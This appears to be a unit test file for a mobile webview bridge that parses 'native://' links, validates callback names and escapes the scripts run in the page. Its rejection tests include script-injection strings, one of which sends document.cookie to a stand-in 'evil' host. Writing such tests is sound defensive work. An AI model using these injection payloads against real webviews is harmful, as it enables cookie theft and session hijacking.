/*
 * Checks how links of the native scheme are taken apart, which callback names are accepted, and
 * what the page model then runs in the web page. A fake controller records the scripts instead of
 * running them, so the tests compare script texts. The picker is replaced where a test needs to
 * decide when and with what it closes.
 */
import { fakeController, setUpApp, withStandin, settle } from '../../testing';
import { PhotoUtils } from '../../base/photo_utils';
import { isPlainIdentifier, parseNativeLink } from './native_link';
import { NATIVE_CHANNEL, PostMessageNotifier } from './notifier';

withStandin();

describe('native links', () => {
  it.each([
    ['native://openFile?param=1&cb=onPicked', { method: 'openFile', param: '1', cb: 'onPicked' }],
    ['native://share?cb=done', { method: 'share', param: null, cb: 'done' }],
    ['native://?param=x', { method: null, param: 'x', cb: null }],
    ['native://a_b9?cb=f&cb=g&param=p&param=q', { method: 'a_b9', param: 'p', cb: 'f' }],
  ])('%s', (url, parts) => {
    expect(parseNativeLink(url)).toEqual(parts);
  });

  // The whole name has to match. A digit may not come first, and a line separator at the end is
  // refused as well.
  it.each([
    ['onPicked', true],
    ['$_a9', true],
    ['_', true],
    ['9lives', false],
    ['', false],
    [null, false],
    ['alert(document.cookie)//', false],
    ['a.b', false],
    ["x');alert(1);//", false],
    ['a%28', false],
    ['a b', false],
    ['x\u2028', false],
  ])('a cb of %j is a plain identifier: %s', (cb, plain) => {
    expect(isPlainIdentifier(cb)).toBe(plain);
  });
});

describe('the page model', () => {
  async function made() {
    await setUpApp({ lang: 'en' });
    const notifier = new PostMessageNotifier();
    const controller = fakeController();
    notifier.setController(controller);
    return {
      notifier,
      controller,
      // A function, not a list, so that it gives the scripts recorded up to the moment it is
      // called.
      scripts: () => (controller.runJavaScript.mock.calls as unknown as [string][]).map((c) => c[0]),
    };
  }

  it('an ordinary link loads; a native link is answered through its cb and never loads', async () => {
    const { notifier, scripts } = await made();
    expect(notifier.onNavigationRequest('http://localhost/assets/html/postMessage2.html')).toBe('navigate');
    expect(notifier.onNavigationRequest('native://share?cb=done')).toBe('prevent');
    expect(scripts()).toEqual(["done('')"]);
  });

  // The value is the name for a blob: path, the path itself for a file: one, and the text null
  // when nothing was picked. The quote in "it's.png" is escaped, since it would otherwise end the
  // script's string early.
  it.each([
    [
      'a picked picture: its name in the browser',
      { path: 'blob:http://x/1', name: "it's.png" },
      "onPicked('it\\'s.png')",
    ],
    [
      'a picked picture: its path on a phone',
      { path: 'file:///p/a.jpg', name: 'a.jpg' },
      "onPicked('file:///p/a.jpg')",
    ],
    ['nothing picked', null, "onPicked('null')"],
  ])('openFile, %s; "prevent" only once the picker has closed', async (_, picture, script) => {
    const { notifier, scripts } = await made();
    // Replaced by the promise's resolver once the picker is opened, which lets the test hold the
    // picker open as long as it likes.
    let close: (p: typeof picture) => void = () => undefined;
    const album = vi
      .spyOn(PhotoUtils, 'takeAlbum')
      .mockImplementation(() => new Promise((r) => (close = r as typeof close)) as never);
    const decision = notifier.onNavigationRequest('native://openFile?param=1&cb=onPicked');
    expect(album).toHaveBeenCalledWith();
    let settled = false;
    void Promise.resolve(decision).then(() => (settled = true));
    await settle();
    // The picker is still open here, so the navigation decision has to be pending.
    expect(settled).toBe(false);
    close(picture);
    expect(await decision).toBe('prevent');
    expect(scripts()).toEqual([script]);
  });

  it.each([
    'native://openFile?param=1&cb=alert(document.cookie)//',
    "native://share?cb=x');fetch('//evil/'+document.cookie);//",
    'native://openFile?param=1',
  ])('a cb that is no plain identifier (%s): no picker, no script, "prevent"', async (url) => {
    const { notifier, scripts } = await made();
    const album = vi.spyOn(PhotoUtils, 'takeAlbum');
    // The answer is a plain value, not a promise: the name is refused before anything asynchronous
    // starts. The third link has no cb at all, and null is refused too.
    expect(notifier.onNavigationRequest(url)).toBe('prevent');
    expect(album).not.toHaveBeenCalled();
    expect(scripts()).toEqual([]);
  });

  it('a message on the channel runs nativeCallback(); each finished page sets the title', async () => {
    const { notifier, controller, scripts } = await made();
    const params = notifier.params();
    expect(params.channels.map((c) => c.name)).toEqual([NATIVE_CHANNEL]);
    expect(params.initialUrl).toMatch(/\/assets\/html\/postMessage\.html$/);
    // The message text has no influence on the script that runs.
    params.channels[0].onMessage({ message: 'anything', origin: 'http://localhost', isMainFrame: true });
    expect(scripts()).toEqual(['nativeCallback()']);
    expect(notifier.title).toBe('webview');
    // Two titles in a row show that a later page replaces the title of the earlier one.
    for (const title of ['postMessage', 'postMessage 2']) {
      controller.runJavaScriptReturningResult.mockResolvedValueOnce(title as never);
      await notifier.readTitle();
      expect(notifier.title).toBe(title);
    }
    expect(controller.runJavaScriptReturningResult).toHaveBeenCalledWith('document.title');
  });
});
